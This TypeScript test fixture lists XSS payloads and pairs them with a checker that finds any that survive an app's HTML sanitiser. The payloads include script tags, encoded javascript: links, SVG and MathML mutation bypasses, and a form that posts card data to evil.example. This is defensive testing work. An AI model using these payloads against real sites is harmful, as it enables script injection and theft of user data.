/**
 * Hostile markup that backend text might carry, for every place that renders backend HTML.
 * Each case either runs code (it then sets `window.__xss`), leads elsewhere or posts elsewhere
 * (it then names evil.example), or changes how the page looks and works.
 */
export const XSS_CORPUS: ReadonlyArray<readonly [name: string, html: string]> = [
  ['an inline script', '<script>window.__xss = 1</script>'],
  ['an outside script', '<script src="https://evil.example/x.js"></script>'],
  ['an event attribute on a picture', '<img src="x.png" onerror="window.__xss = 1" alt="foto">'],
  ['an event attribute on a disclosure', '<details open ontoggle="window.__xss = 1"><summary>s</summary></details>'],
  ['an upper-case event attribute', '<p ONMOUSEOVER="window.__xss = 1">p</p>'],
  ['a javascript: link', '<a href="javascript:window.__xss = 1">enlace</a>'],
  ['a javascript: link in mixed case with blanks', '<a href=" JaVaScRiPt:window.__xss = 1">enlace</a>'],
  ['a javascript: link written with entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__xss=1">enlace</a>'],
  ['a javascript: link split by a tab entity', '<a href="java&#x09;script:window.__xss=1">enlace</a>'],
  ['a data: page link', '<a href="data:text/html,&lt;script&gt;window.__xss=1&lt;/script&gt;">enlace</a>'],
  ['a frame written inline', '<iframe srcdoc="&lt;script&gt;parent.__xss = 1&lt;/script&gt;"></iframe>'],
  ['a javascript: frame', '<iframe src="javascript:parent.__xss = 1"></iframe>'],
  ['a base address', '<base href="https://evil.example/">'],
  ['a refresh to elsewhere', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['a form posting elsewhere', '<form action="https://evil.example/steal" method="post"><input name="card" data-probe="evil.example"><button data-probe="evil.example">Enviar</button></form>'],
  ['form controls on their own', '<textarea data-probe="evil.example">t</textarea><select data-probe="evil.example"><option>o</option></select><input type="submit" data-probe="evil.example">'],
  ['a form address on a control', '<button formaction="https://evil.example/steal">Enviar</button><input type="image" formaction="https://evil.example/">'],
  ['an object', '<object data="javascript:window.__xss = 1"></object><embed src="javascript:window.__xss = 1">'],
  ['an SVG load event', '<svg onload="window.__xss = 1"><circle r="1"></circle></svg>'],
  ['an SVG script', '<svg><script>window.__xss = 1</script></svg>'],
  ['an SVG javascript: link', '<svg><a xlink:href="javascript:window.__xss = 1" href="javascript:window.__xss = 1"><text>x</text></a></svg>'],
  ['an SVG animation that rewrites a link', '<svg><a><animate attributeName="href" values="javascript:window.__xss = 1"></animate><text>x</text></a></svg>'],
  ['an SVG animation event', '<svg><animate onbegin="window.__xss = 1" attributeName="x" dur="1s"></animate></svg>'],
  ['a MathML javascript: link', '<math><mi href="javascript:window.__xss = 1">x</mi></math>'],
  ['MathML that mutates into an event attribute', '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss = 1">'],
  ['markup hidden in a noscript title', '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>"></p></noscript>'],
  ['an inline style', '<p style="position:fixed;inset:0;z-index:99;background:red">p</p>'],
  ['a style sheet', '<style>body { display: none } /* evil.example */</style><link rel="stylesheet" href="https://evil.example/x.css">'],
];

/** Every case at once, with ordinary text around each, as a backend field would carry them. */
export const XSS_MARKUP = XSS_CORPUS.map(([, html]) => `<p>texto</p>${html}`).join('');

/**
 * What of the corpus survived in the rendered markup under `root`, each finding with the start
 * tag it was found on (and a script's text), so that it names the corpus' marks. `trusted` is
 * the channel body rule, where frames and style attributes stay; everywhere else they go too.
 * Written without any outside name, so that a browser test can hand it to the page as it is.
 */
export function htmlViolations(root: Element | DocumentFragment, trusted: boolean): string[] {
  const banned = ['script', 'base', 'meta', 'link', 'style', 'form', 'input', 'button', 'select', 'option', 'textarea', 'object', 'embed'];
  if (!trusted) banned.push('iframe', 'frame', 'frameset');
  const addresses = ['href', 'xlink:href', 'src', 'action', 'formaction', 'data', 'poster', 'background', 'values', 'to', 'from'];
  const found: string[] = [];
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const tag = element.localName.toLowerCase();
    const start = element.outerHTML.slice(0, element.outerHTML.indexOf('>') + 1);
    const shown = tag === 'script' || tag === 'style' ? start + (element.textContent ?? '') : start;
    if (banned.includes(tag)) found.push(shown);
    for (const { name, value } of Array.from(element.attributes)) {
      const attribute = name.toLowerCase();
      // eslint-disable-next-line no-control-regex -- browsers ignore these inside a scheme
      const compact = value.replace(/[\u0000-\u0020\u007f]/g, '').toLowerCase();
      if (attribute.startsWith('on') || attribute === 'srcdoc' || attribute === 'formaction' || attribute === 'data-probe') {
        found.push(`${attribute}: ${shown}`);
      } else if (!trusted && attribute === 'style') {
        found.push(`style: ${shown}`);
      } else if (addresses.includes(attribute) && /^(javascript:|vbscript:|data:text\/html|(https?:)?\/\/evil\.example)/.test(compact)) {
        found.push(`${attribute}: ${shown}`);
      }
    }
  }
  return found;
}
